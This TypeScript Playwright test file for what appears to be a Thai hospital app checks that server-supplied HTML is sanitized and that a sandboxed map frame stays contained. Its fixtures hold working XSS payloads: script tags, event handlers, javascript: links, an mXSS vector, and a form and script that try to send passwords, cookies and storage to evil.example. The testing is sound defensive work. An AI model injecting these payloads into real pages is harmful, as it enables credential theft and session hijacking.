/*
 * Hostile markup from the service, in Chromium. The policy and the package's list and
 * conditions come as HTML: carrying scripts, event handlers, "javascript:" and "data:" links,
 * frames, forms, a refresh, a base address and CSS that covers the screen, they show as text and
 * plain markup only, run nothing and leave the screen's own controls usable. The contact
 * screen's map fragment runs in a sandboxed frame that can read none of the app's storage and
 * lead the app nowhere.
 */
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';

import type { Locator, Page } from 'playwright-core';

import { type AccountRun, DEMO } from '../src/accountSteps.ts';
import { waitUntil } from '../src/browser.ts';
import { openMenu, setFaults, startSignedIn, waitForHome } from '../src/homeSteps.ts';
import { takeCspReports } from '../src/hospitalService.ts';

/**
 * Also the mark by which `FINDINGS` recognises the covering block. It is pasted into a
 * single-quoted string there, so it must contain no quote.
 */
const COVER = 'ทับทั้งจอ';

/** Everything the sanitizer must take out, around text that must stay. */
const HOSTILE = `<div data-hostile="1">
<p>ข้อ 1 <b>ตัวหนา</b> <a href="https://hospital.example/p" target="_top">ลิงก์เว็บ</a></p>
<script>window.__hacked = 'script'</script>
<img src="/no-such-picture.png" onerror="window.__hacked = 'onerror'">
<svg onload="window.__hacked = 'svg'"><script>window.__hacked = 'svg script'</script></svg>
<p onclick="window.__hacked = 'click'" onmouseover="window.__hacked = 'hover'">ข้อ 2</p>
<a href="javascript:window.__hacked = 'link'">ลิงก์สคริปต์</a>
<a href=" JaVaScRiPt:window.__hacked = 'link 2'">ลิงก์สคริปต์ตัวใหญ่</a>
<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">ลิงก์ข้อมูล</a>
<iframe src="https://evil.example/" srcdoc="<script>parent.__hacked = 'frame'</script>"></iframe>
<object data="data:text/html,&lt;script&gt;parent.__hacked = 'object'&lt;/script&gt;"></object>
<embed src="data:text/html,&lt;script&gt;parent.__hacked = 'embed'&lt;/script&gt;">
<form action="https://evil.example/steal" method="post"><input name="password"><button>ส่งฟอร์ม</button></form>
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<base href="https://evil.example/">
<link rel="stylesheet" href="https://evil.example/x.css">
<style>body { display: none !important; }</style>
<math><mtext><table><mglyph><style><img src=x onerror="window.__hacked = 'mxss'"></style></mglyph></table></mtext></math>
<div style="position: fixed; inset: 0; width: 100vw; height: 100vh; z-index: 2147483647; background: red; opacity: 0.9">${COVER}</div>
</div>`;

const visible = (locator: Locator) => locator.filter({ visible: true });

/** What the markup left in the page: what must never be there, and where the cover lies. */
type Findings = {
  /**
   * Each piece of the markup that runs sets `__hacked` to its own label, so a failure names the
   * one that ran; undefined means none did.
   */
  hacked: unknown;
  forbidden: string[];
  handlers: string[];
  /**
   * The addresses as written in the attribute, not resolved against the page.
   */
  links: string[];
  base: boolean;
  /**
   * Null when the element was not found, which `assertHarmless` treats as a failure.
   */
  cover: { x: number; y: number; width: number; height: number } | null;
  box: { x: number; y: number; width: number; height: number } | null;
};

/**
 * Runs in the page as text. When no markup is found the lists come out empty and would pass by
 * themselves; it is the null `cover` and `box` that give the absence away. `base` is looked for in
 * the whole document, since such an element changes relative addresses wherever it stands, and
 * `box` is the parent that holds the markup.
 */
const FINDINGS = `(() => {
  const root = document.querySelector('[data-hostile]');
  const within = root ? Array.from(root.querySelectorAll('*')) : [];
  const forbidden = within
    .filter((node) => /^(script|iframe|frame|object|embed|form|input|button|textarea|select|style|link|meta|base)$/i.test(node.tagName))
    .map((node) => node.tagName.toLowerCase());
  const handlers = within.flatMap((node) =>
    Array.from(node.attributes).filter((a) => a.name.startsWith('on')).map((a) => a.name),
  );
  const links = Array.from(root ? root.querySelectorAll('a[href]') : []).map((a) => a.getAttribute('href') ?? '');
  const cover = within.find((node) => node.textContent === '${COVER}');
  const rect = (node) => {
    if (!node) return null;
    const { x, y, width, height } = node.getBoundingClientRect();
    return { x, y, width, height };
  };
  return {
    hacked: window.__hacked,
    forbidden,
    handlers,
    links,
    base: document.querySelector('base') !== null,
    cover: rect(cover),
    box: rect(root && root.parentElement),
  };
})()`;

async function findings(page: Page): Promise<Findings> {
  return (await page.evaluate(FINDINGS)) as Findings;
}

/** The sanitized markup is on screen: its text shows, nothing of the rest is left or ran. */
async function assertHarmless(page: Page, dialogs: string[], control: Locator): Promise<void> {
  // Most of the checks below are that something is absent, and they would pass on a screen not
  // drawn yet, so the text that must survive is awaited first.
  await visible(page.getByText('ข้อ 1', { exact: false }))
    .first()
    .waitFor();
  const url = page.url();
  // Handlers that would fire on a hover or a tap, and the links, given their chance (as events
  // on the elements themselves: the cover lies over them, inside the markup's box).
  const second = visible(page.getByText('ข้อ 2', { exact: true })).first();
  await second.dispatchEvent('mouseover');
  await second.dispatchEvent('click');
  // A dispatched click still activates a link, so a script or data address left in place would be
  // followed here.
  for (const name of ['ลิงก์สคริปต์', 'ลิงก์สคริปต์ตัวใหญ่', 'ลิงก์ข้อมูล'])
    await visible(page.getByText(name, { exact: true }))
      .first()
      .dispatchEvent('click');
  // A picture's error, a refresh or a new page comes later than the events above, so the state is
  // read only after a pause.
  await page.waitForTimeout(1200);

  const found = await findings(page);
  assert.equal(found.hacked, undefined, 'the markup ran code');
  // The list is shared by the tests of the group and never emptied, so a message from an earlier
  // test would fail a later one too.
  assert.deepEqual(dialogs, []);
  assert.deepEqual(found.forbidden, []);
  assert.deepEqual(found.handlers, []);
  assert.deepEqual(
    found.links.filter((href) => !/^(https?:|mailto:|tel:)/i.test(href)),
    [],
    'links other than web, mail and phone',
  );
  assert.equal(found.base, false);
  assert.equal(page.url(), url, 'the markup led the app away');
  assert.equal(page.context().pages().length, 1, 'a link opened a page');

  // The covering block is placed in the markup's own box, not on the screen, and nothing of it
  // is drawn or reached outside that box.
  assert.ok(found.cover && found.box, 'the cover and its box are there');
  // A block fixed to the screen would start at 0, 0; sharing the corner of the box shows that it
  // is placed relative to the box. The search below relies on this equality.
  assert.deepEqual([found.cover.x, found.cover.y], [found.box.x, found.box.y]);
  // The cover may still measure as large as the screen, so its size proves nothing. What counts is
  // whether a point outside the box reaches the markup, and that is asked of the browser point by
  // point.
  const outside = await page.evaluate(
    ({ cover, box }) => {
      const hits = [];
      // Samples every 20 pixels, starting 2 inside the corner: a cover at x 16 and 360 wide is
      // tried at 18, 38 and so on up to 358. Rows stop at the window's height, because
      // `elementFromPoint` finds nothing beyond it.
      for (let x = cover.x + 2; x < cover.x + cover.width; x += 20)
        for (let y = cover.y + 2; y < Math.min(cover.y + cover.height, innerHeight); y += 20) {
          // Comparing the right and bottom edges is enough, as the top left corners were found
          // equal above.
          const inBox = x < box.x + box.width && y < box.y + box.height;
          if (!inBox && document.elementFromPoint(x, y)?.closest('[data-hostile]'))
            hits.push([x, y]);
        }
      return hits;
    },
    { cover: found.cover, box: found.box },
  );
  assert.deepEqual(outside, [], 'the cover is reached outside its box');
  // `elementFromPoint` works only inside the window and in its coordinates, so the control is
  // scrolled into view before its box is measured.
  await control.scrollIntoViewIfNeeded();
  const centre = await control.boundingBox();
  assert.ok(centre);
  // With no element at the centre the optional chain gives undefined, which is not null, so `hit`
  // is true and the check fails instead of passing by accident.
  const hit = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-hostile]') !== null,
    [centre.x + centre.width / 2, centre.y + centre.height / 2],
  );
  assert.equal(hit, false, 'the markup covers the screen’s control');
}

describe('hostile markup from the service', () => {
  let run: AccountRun;
  const dialogs: string[] = [];

  before(async () => {
    run = await startSignedIn(DEMO.company);
    run.page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
  });
  after(async () => {
    await takeRefusals(run);
    await run?.stop();
  });

  test('a policy: text and plain markup only, and its acceptance still reached', async () => {
    const { page, service } = run;
    // Loading the app afresh puts each test on home whatever the one before left open; the member
    // stays signed in from storage.
    await page.goto(service.url);
    await waitForHome(page);
    // Every policy gets the same markup, so the check does not depend on which one the screen
    // shows. The trailing space in two of the keys is part of the name. The reply has to be set
    // before the menu entry opens the screen.
    await setFaults(service, {
      path: '/api/agreement',
      status: 200,
      body: {
        res_code: '00',
        res_text: '',
        res_data: {
          'termsOfUse ': HOSTILE,
          privacyPolicy: HOSTILE,
          healthPolicy: HOSTILE,
          'marketingPolicy ': HOSTILE,
        },
      },
    });
    await openMenu(page);
    await page.getByRole('button', { name: 'นโยบายข้อมูลส่วนบุคคล', exact: true }).click();
    await visible(page.getByRole('heading', { name: 'นโยบายข้อมูลส่วนบุคคล' })).waitFor();
    // The acceptance box is the control that the covering block must not lie over.
    await assertHarmless(page, dialogs, visible(page.getByRole('checkbox', { name: 'ยอมรับ' })));
    // Leaving by the screen's own back button shows that it still answers a real click.
    await visible(page.getByRole('button', { name: 'ย้อนกลับ' })).click();
    await page.getByRole('button', { name: 'ปิดเมนู' }).click();
    await waitForHome(page);
  });

  test("the package's list and conditions: text and plain markup only, and booking still reached", async () => {
    const { page, service } = run;
    await page.goto(service.url);
    await waitForHome(page);
    // The dates run from 2020 to the end of 2099, so the package is current when the test runs.
    // The condition's copy is numbered 2 to tell it from the list's; the checks select on the
    // attribute alone, whatever its value. `replace` changes only the first match, which is the
    // outer element.
    await setFaults(service, {
      path: '/api/appointment/package',
      status: 200,
      body: {
        res_code: '00',
        res_text: '',
        package_allow: true,
        packageID: 'PK-HOSTILE',
        packageName: 'แพ็กเกจทดสอบ',
        companyName: 'บริษัททดสอบ',
        startDate: '2020-01-01',
        endDate: '2099-12-31',
        list: HOSTILE,
        condition: HOSTILE.replace('data-hostile="1"', 'data-hostile="2"'),
      },
    });
    await page.getByRole('button', { name: 'นัดหมายแพทย์เพื่อตรวจสุขภาพ', exact: true }).click();
    // The company's name comes from the reply set above, so seeing it shows that this package is
    // on screen and not the service's usual one.
    await visible(page.getByText('บริษัททดสอบ', { exact: true })).waitFor();
    await visible(page.getByRole('button', { name: 'นัดหมายทันที' })).click();
    await assertHarmless(page, dialogs, visible(page.getByRole('button', { name: 'เริ่มนัดหมาย' })));
  });
});

describe('the map fragment of the contact screen', () => {
  let run: AccountRun;

  before(async () => {
    run = await startSignedIn(DEMO.individual);
  });
  after(async () => {
    await takeRefusals(run);
    await run?.stop();
  });

  test('runs no script of its own and leads the app nowhere', async () => {
    const { page, service } = run;
    // What the fragment's script could reach, posted to the app's window.
    await page.evaluate(() => {
      (window as unknown as { __fromMap: unknown[] }).__fromMap = [];
      window.addEventListener('message', (event) =>
        (window as unknown as { __fromMap: unknown[] }).__fromMap.push(event.data),
      );
    });
    const fragment = `<p>แผนที่</p><script>
      const tries = {};
      const attempt = (name, act) => { try { tries[name] = String(act()); } catch (error) { tries[name] = 'refused: ' + error.name; } };
      attempt('parentStorage', () => parent.localStorage.getItem('statusSignIn'));
      attempt('parentDocument', () => parent.document.cookie);
      attempt('ownStorage', () => localStorage.length);
      attempt('indexedDb', () => indexedDB.open('kel-secure-storage'));
      attempt('cookie', () => document.cookie);
      attempt('origin', () => window.origin);
      attempt('popup', () => window.open('https://evil.example/') === null ? 'no window' : 'opened');
      attempt('navigateTop', () => { top.location.href = 'https://evil.example/'; return 'asked'; });
      parent.postMessage(tries, '*');
    </script><form action="https://evil.example/" target="_top"><button id="go">go</button></form>
    <script>document.getElementById('go').click();</script>`;
    const contact = (await (await fetch(new URL('/api/contact', service.url))).json()) as {
      res_data: Record<string, unknown>;
    };
    await setFaults(service, {
      path: '/api/contact',
      status: 200,
      body: { ...contact, res_data: { ...contact.res_data, googlemap: fragment } },
    });
    // Where the contact screen is: the app's own address of it.
    const url = new URL('/contact', page.url()).href;
    await openMenu(page);
    await visible(page.getByRole('button', { name: 'ติดต่อเรา', exact: true })).click();
    await visible(page.getByRole('heading', { name: 'ติดต่อเรา' })).waitFor();
    // The frame is a srcdoc document, which takes the app's policy as its own: the fragment's
    // scripts are refused before they run, so nothing of the app is tried at all.
    const refusedInline = (line: string) => /Executing inline script violates/.test(line);
    await waitUntil(
      () => run.session.cspViolations.some(refusedInline),
      "the refusal of the fragment's scripts",
    );
    await page.waitForTimeout(1000);
    assert.deepEqual(
      await page.evaluate(() => (window as unknown as { __fromMap: unknown[] }).__fromMap),
      [],
      'a script of the fragment ran',
    );
    assert.equal(page.url(), url, 'the fragment led the app away');
    assert.equal(page.context().pages().length, 1);
    await visible(page.getByRole('heading', { name: 'ติดต่อเรา' })).waitFor();
  });
});

/**
 * What the app's policy refused of the hostile content (its handlers, scripts and base address),
 * taken out once the page is closed and can report no more: the policy at work, not a fault.
 */
async function takeRefusals(run: AccountRun | undefined): Promise<void> {
  if (!run) return;
  await run.page.close();
  run.session.cspViolations.splice(0);
  takeCspReports(run.service.output);
}
